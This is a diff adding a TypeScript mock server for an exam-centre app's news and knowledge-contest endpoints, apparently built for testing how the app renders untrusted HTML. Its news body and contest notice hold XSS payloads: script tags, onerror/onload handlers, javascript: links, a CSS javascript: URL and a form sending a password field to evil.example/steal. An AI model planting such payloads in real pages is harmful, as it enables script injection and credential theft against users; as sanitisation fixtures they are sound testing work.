@@ -1,0 +1,430 @@
+import { openJoinedContest } from './exam_training'
+import type { Context, Hono } from 'hono'
+import { expired, tokenOf } from './auth'
+import { fail, ok } from './envelope'
+import type { SandboxData, SandboxState } from './state'
+
+/*
+ * The exam centre's news (carousel, notices, bodies) and knowledge contests (list, detail,
+ * joining, attempts, rankings), and the test control of the student record's shape.
+ * Notable news: 1 a hostile body (script, handlers, javascript: and http links, an https link,
+ * a wide image, a video frame); 2 no body; 3 plain text; 4 published at time 0.
+ * Notable contests: 1 an open contest (1,000-row total ranking); 2 a password contest
+ * (password "contest123"); 3 times 0; 4 a broken banner; 5 refuses joining; 6 answers an empty
+ * contest number; 7 refuses without a message; 8 has no attempts; 9-22 more.
+ */
+
+const DAY = 24 * 3600
+export const CONTEST_PASSWORD = 'contest123'
+const RANKING_SIZE = 1000
+
+/** A picture the sandbox draws itself (banners, slides). */
+const media = (name: string) => `/sandbox/media/${name}.svg`
+const BROKEN = 'https://images.invalid/missing.png'
+
+interface Attempt {
+  contest_id: number
+  contest_no: string
+  answer_end_time: number
+  correct_count: number
+  wrong_count: number
+  answer_score: number
+}
+
+interface ContestStore {
+  attempts: Attempt[]
+  joins: number
+  /** Fields laid over the student record ("auth_status", "department": null, ...). */
+  studentPatch: Record<string, unknown>
+}
+
+const byData = new WeakMap<SandboxData, ContestStore>()
+
+function store(state: SandboxState): ContestStore {
+  let s = byData.get(state.data)
+  if (!s) {
+    s = { attempts: seedAttempts(), joins: 0, studentPatch: {} }
+    byData.set(state.data, s)
+  }
+  return s
+}
+
+/** The student record as the test laid it over the seeded one. */
+export function studentPatch(state: SandboxState): Record<string, unknown> {
+  return store(state).studentPatch
+}
+
+function seedAttempts(): Attempt[] {
+  const end = 1_714_953_600 // 2024-05-06 local-ish; the list shows it as a date and time
+  return [
+    {
+      contest_id: 1,
+      contest_no: 'CN-1-A',
+      answer_end_time: end,
+      correct_count: 9,
+      wrong_count: 1,
+      answer_score: 90,
+    },
+    {
+      contest_id: 1,
+      contest_no: 'CN-1-B',
+      answer_end_time: 0,
+      correct_count: 5,
+      wrong_count: 5,
+      answer_score: 50,
+    },
+    {
+      contest_id: 1,
+      contest_no: '',
+      answer_end_time: end - DAY,
+      correct_count: 0,
+      wrong_count: 0,
+      answer_score: 0,
+    },
+    {
+      contest_id: 2,
+      contest_no: 'CN-2-A',
+      answer_end_time: end,
+      correct_count: 7,
+      wrong_count: 3,
+      answer_score: 70,
+    },
+  ]
+}
+
+// ---- news ----
+
+interface NewsRow {
+  news_id: number
+  news_title: string
+  news_big_img: string
+  news_publish_time: number
+  body: string | null
+}
+
+export const HOSTILE_BODY =
+  '<h2>实验室安全月活动通知</h2>' +
+  '<p>各学院：为加强实验室安全管理，现将有关事项通知如下。</p>' +
+  '<script>window.__newsHacked = "script"; window.Capacitor && window.Capacitor.toNative && window.Capacitor.toNative("App","exitApp")</script>' +
+  '<img src="x" onerror="window.parent.__newsHacked = \'onerror\'">' +
+  '<svg onload="window.top.__newsHacked = \'svg\'"><circle r="4"/></svg>' +
+  '<p><a href="javascript:window.top.__newsHacked=\'link\'" data-testid="js-link">点击领取奖品</a></p>' +
+  '<p><a href="http://insecure.example.com/form">报名表（http）</a></p>' +
+  '<p><a href="https://www.example.edu.cn/safety/rules.html">实验室安全管理办法</a></p>' +
+  '<p><img src="data:image/svg+xml;base64,' +
+  Buffer.from(
+    '<svg xmlns="http://www.w3.org/2000/svg" width="1600" height="400"><rect width="1600" height="400" fill="#4a90e2"/></svg>',
+  ).toString('base64') +
+  '" alt="宽图"></p>' +
+  '<div class="video-container"><iframe src="https://player.example.com/embed/safety" allowfullscreen></iframe></div>' +
+  '<iframe src="http://insecure.example.com/embed"></iframe>' +
+  '<table><tr><th>时间</th><th>内容</th></tr><tr><td>5月6日</td><td>安全检查</td></tr></table>' +
+  '<blockquote>安全第一，预防为主。</blockquote>' +
+  '<p style="background:url(javascript:alert(1))">样式注入</p>' +
+  '<form action="https://evil.example/steal"><input name="pwd"></form>'
+
+function newsRows(now: number): NewsRow[] {
+  const titles = [
+    '关于开展2024年实验室安全月活动的通知',
+    '期末考试安排及考场纪律要求',
+    '知识竞赛“安全在我心”开赛啦',
+    '时间未公布的公告',
+    '图书馆系统升级维护公告',
+    '关于组织参加全国大学生数学竞赛的通知',
+    '网络安全宣传周活动安排',
+    '2024年春季学期补考报名通知',
+    '关于做好五一假期安全工作的提醒',
+    '教务系统账号实名认证通知',
+    '消防演练活动通知，请全体师生准时参加，演练期间请听从指挥有序撤离，切勿拥挤踩踏',
+    '第十二条公告（超出前十条，不在首页显示）',
+  ]
+  return titles.map((title, i) => {
+    const id = i + 1
+    const images = [media(`slide-${id}`), BROKEN, '', media(`slide-${id}`)]
+    return {
+      news_id: id,
+      news_title: title,
+      news_big_img: images[i % images.length],
+      news_publish_time: id === 4 ? 0 : now - i * DAY,
+      body:
+        id === 1
+          ? HOSTILE_BODY
+          : id === 2
+            ? null
+            : id === 3
+              ? '这是一条纯文本通知，没有任何标记。'
+              : `<p>${title}。</p><p>详情请咨询所在学院教务办公室。</p>`,
+    }
+  })
+}
+
+function newsJson(row: NewsRow, withBody: boolean): Record<string, unknown> {
+  const json: Record<string, unknown> = {
+    news_id: row.news_id,
+    news_title: row.news_title,
+    news_big_img: row.news_big_img,
+    news_publish_time: row.news_publish_time,
+    news_mini_cont: '',
+  }
+  if (withBody) json['news_content'] = row.body === null ? null : { news_content: row.body }
+  return json
+}
+
+const page = (data: unknown[], perPage: number) => ({
+  total: data.length,
+  per_page: perPage,
+  current_page: 1,
+  last_page: Math.max(1, Math.ceil(data.length / perPage)),
+  data,
+})
+
+// ---- contests ----
+
+interface ContestRow {
+  id: number
+  name: string
+  banner_image: string
+  start_time: number
+  end_time: number
+  cycle_count: number
+  question_count: number
+  score_per_question: number
+  permission_type: number
+  contest_notice: string
+}
+
+const CONTEST_NOTICE =
+  '<p>1. 每天可参与<b>3</b>次，取最高分计入排名。</p><p>2. 答题过程中请勿退出。</p>' +
+  '<img src="x" onerror="window.__contestHacked = 1"><script>window.__contestHacked = 2</script>' +
+  '<a href="javascript:window.__contestHacked = 3">规则</a>'
+
+function contests(now: number): ContestRow[] {
+  return Array.from({ length: 22 }, (_, i) => {
+    const id = i + 1
+    const row: ContestRow = {
+      id,
+      name: `安全知识竞赛第${id}期`,
+      banner_image: media(`banner-${id}`),
+      start_time: now - 5 * DAY + i * 3600,
+      end_time: now + 20 * DAY,
+      cycle_count: 3,
+      question_count: 10,
+      score_per_question: 10,
+      permission_type: 1,
+      contest_notice: CONTEST_NOTICE,
+    }
+    switch (id) {
+      case 1:
+        return { ...row, name: '安全在我心知识竞赛' }
+      case 2:
+        return { ...row, name: '口令竞赛', permission_type: 3 }
+      case 3:
+        return { ...row, name: '时间待定竞赛', start_time: 0, end_time: 0 }
+      case 4:
+        return { ...row, name: '横幅失效竞赛', banner_image: BROKEN }
+      case 5:
+        return { ...row, name: '次数已满竞赛' }
+      case 6:
+        return { ...row, name: '无编号竞赛' }
+      case 7:
+        return { ...row, name: '无提示拒绝竞赛' }
+      case 8:
+        return { ...row, name: '新开竞赛', banner_image: '' }
+      default:
+        return row
+    }
+  })
+}
+
+const NAMES = ['张三', '李四', '王五', '赵六', '钱七', '孙八', '周九', '吴十']
+const CLASSES = ['软件2301班', '计科2302班', '网络2301班', '数媒2303班', '信安2301班', '物联2302班']
+
+/** Personal lines: ties at the top, names missing in the daily list, none weekly. */
+function personalLines(contestId: number, type: string): unknown[] {
+  const line = (rank: number, name: string | null, score: number, i: number) => ({
+    id: i + 1,
+    contest_id: contestId,
+    rank,
+    answer_score: score,
+    is_current_user: i === 4,
+    student: name === null ? null : { id: 100 + i, student_name: name },
+  })
+  switch (type) {
+    case 'daily':
+      return [
+        line(1, '张三', 100, 0),
+        { id: 2, contest_id: contestId, rank: 2, answer_score: 90 },
+        line(3, '', 80, 2),
+        line(4, '李四', 70, 3),
+      ]
+    case 'weekly':
+      return []
+    case 'monthly':
+      return Array.from({ length: 20 }, (_, i) => line(i + 1, `${NAMES[i % 8]}${i + 1}`, 200 - i * 5, i))
+    default: {
+      // two students tie for first, then one rank is skipped
+      const size = contestId === 1 ? RANKING_SIZE : 30
+      return Array.from({ length: size }, (_, i) =>
+        line(i < 2 ? 1 : i + 1, `${NAMES[i % 8]}${i + 1}`, i < 2 ? 300 : 300 - i, i),
+      )
+    }
+  }
+}
+
+function classLines(type: string): unknown[] {
+  const line = (name: string | null, score: number, i: number) => ({
+    dept_id: i + 1,
+    total_score: score,
+    participant_count: String(10 + i),
+    dept: name === null ? null : { dept_id: i + 1, dept_name: name },
+  })
+  switch (type) {
+    case 'daily':
+      return [line(null, 500, 0), line('', 400, 1), line('软件2301班', 300, 2), line('计科2302班', 300, 3)]
+    case 'weekly':
+      return []
+    default:
+      // equal scores still give medals by position
+      return CLASSES.map((name, i) => line(name, i < 2 ? 900 : 900 - i * 50, i))
+  }
+}
+
+// ---- the routes ----
+
+function svg(name: string): string {
+  const hue = [...name].reduce((a, ch) => a + ch.charCodeAt(0), 0) % 360
+  return (
+    `<svg xmlns="http://www.w3.org/2000/svg" width="750" height="300" viewBox="0 0 750 300">` +
+    `<rect width="750" height="300" fill="hsl(${hue},60%,55%)"/>` +
+    `<text x="40" y="170" font-size="56" fill="#fff">${name}</text></svg>`
+  )
+}
+
+/** Endpoints below the exam API. */
+export function registerContestRoutes(api: Hono, state: SandboxState): void {
+  const nowSeconds = () => Math.floor(Date.now() / 1000)
+  const signedIn = (c: Context) => state.data.exam.tokens[tokenOf(c)] !== undefined
+  const contestOf = (c: Context) =>
+    contests(nowSeconds()).find((x) => x.id === Number(c.req.query('contest_id')))
+
+  api.get('/api/news/appNoticeSlider', (c) => {
+    const rows = newsRows(nowSeconds()).slice(0, 10)
+    return c.json(
+      ok(
+        page(
+          rows.map((r) => newsJson(r, false)),
+          10,
+        ),
+      ),
+    )
+  })
+
+  api.get('/api/news/appNoticeNews', (c) => {
+    const size = Number(c.req.query('pageSize') ?? 10) || 10
+    const rows = newsRows(nowSeconds())
+    // the server sends a whole page, the app shows its first ten
+    return c.json(
+      ok({
+        ...page(
+          rows.map((r) => newsJson(r, false)),
+          size,
+        ),
+        per_page: size,
+      }),
+    )
+  })
+
+  api.get('/api/news/info', (c) => {
+    const row = newsRows(nowSeconds()).find((r) => String(r.news_id) === c.req.query('news_id'))
+    return row ? c.json(ok(newsJson(row, true))) : c.json(fail(404, '新闻不存在或已下线'))
+  })
+
+  api.get('/lua/exam/KnowledgeContest/getContestList', (c) => {
+    if (!signedIn(c)) return expired(c)
+    const size = Number(c.req.query('pageSize') ?? 20) || 20
+    const all = contests(nowSeconds())
+    return c.json(ok({ ...page(all.slice(0, size), size), total: all.length, last_page: 2 }))
+  })
+
+  api.get('/lua/exam/KnowledgeContest/getContestDetails', (c) => {
+    if (!signedIn(c)) return expired(c)
+    const contest = contestOf(c)
+    if (!contest) return c.json(ok(null))
+    const records = store(state).attempts.filter((a) => a.contest_id === contest.id)
+    return c.json(ok({ ...contest, records: contest.id === 8 ? [] : records }))
+  })
+
+  api.get('/lua/exam/KnowledgeContest/joinContest', (c) => {
+    if (!signedIn(c)) return expired(c)
+    const contest = contestOf(c)
+    if (!contest) return c.json(fail(404, '竞赛不存在'))
+    const password = c.req.query('password')
+    if (contest.permission_type === 3) {
+      if (password === undefined) return c.json(fail(1, '请输入竞赛密码'))
+      if (password !== CONTEST_PASSWORD) return c.json(fail(1, '竞赛密码错误'))
+    }
+    if (contest.id === 5) return c.json(fail(1, '今日答题次数已用完'))
+    if (contest.id === 6) return c.json(ok({ contest_no: '' }))
+    if (contest.id === 7) return c.json(fail(1, ''))
+    const s = store(state)
+    s.joins++
+    const contestNo = `CN-${contest.id}-${s.joins}`
+    // the attempt is finished with fixed counts as soon as it opens: the answering page is not the sandbox's
+    s.attempts.push({
+      contest_id: contest.id,
+      contest_no: contestNo,
+      answer_end_time: nowSeconds(),
+      correct_count: 8,
+      wrong_count: 2,
+      answer_score: 80,
+    })
+    openJoinedContest(state, contestNo, contest.id)
+    return c.json(ok({ contest_no: contestNo, contest_id: contest.id }))
+  })
+
+  api.get('/lua/exam/KnowledgeContest/getContestAnswerDetails', (c) => {
+    if (!signedIn(c)) return expired(c)
+    const no = c.req.query('contest_no') ?? ''
+    const attempts = store(state).attempts
+    const attempt = attempts.find((a) => a.contest_no !== '' && a.contest_no === no)
+    if (!attempt) return c.json(fail(1, '答题记录不存在'))
+    const used = attempts.filter((a) => a.contest_id === attempt.contest_id).length
+    return c.json(
+      ok({
+        contest_no: attempt.contest_no,
+        answer_score: attempt.answer_score,
+        correct_count: attempt.correct_count,
+        wrong_count: attempt.wrong_count,
+        remaining_count: Math.max(0, 3 - used),
+        questions: [],
+      }),
+    )
+  })
+
+  api.get('/lua/exam/KnowledgeContest/getPersonalRanking', (c) => {
+    if (!signedIn(c)) return expired(c)
+    const lines = personalLines(Number(c.req.query('contest_id')), c.req.query('ranking_type') ?? '')
+    return c.json(ok(page(lines, lines.length || 20)))
+  })
+
+  api.get('/lua/exam/KnowledgeContest/getDepartmentRanking', (c) => {
+    if (!signedIn(c)) return expired(c)
+    const lines = classLines(c.req.query('ranking_type') ?? '')
+    return c.json(ok(page(lines, lines.length || 20)))
+  })
+}
+
+/** Outside the APIs: the pictures, and the test control of the student record. */
+export function registerContestTestRoutes(app: Hono, state: SandboxState): void {
+  app.get('/sandbox/media/:name', (c) =>
+    c.body(svg(c.req.param('name').replace(/\.svg$/, '')), 200, { 'content-type': 'image/svg+xml' }),
+  )
+  // fields laid over the student record from now on, e.g. {"auth_status": 0, "department": null}
+  app.post('/sandbox/_test/exam/student', async (c) => {
+    const patch: unknown = await c.req.json().catch(() => undefined)
+    if (typeof patch !== 'object' || patch === null || Array.isArray(patch))
+      return c.json(fail(400, '请求体须为 JSON 对象'), 400)
+    store(state).studentPatch = patch as Record<string, unknown>
+    return c.json(ok(store(state).studentPatch))
+  })
+}
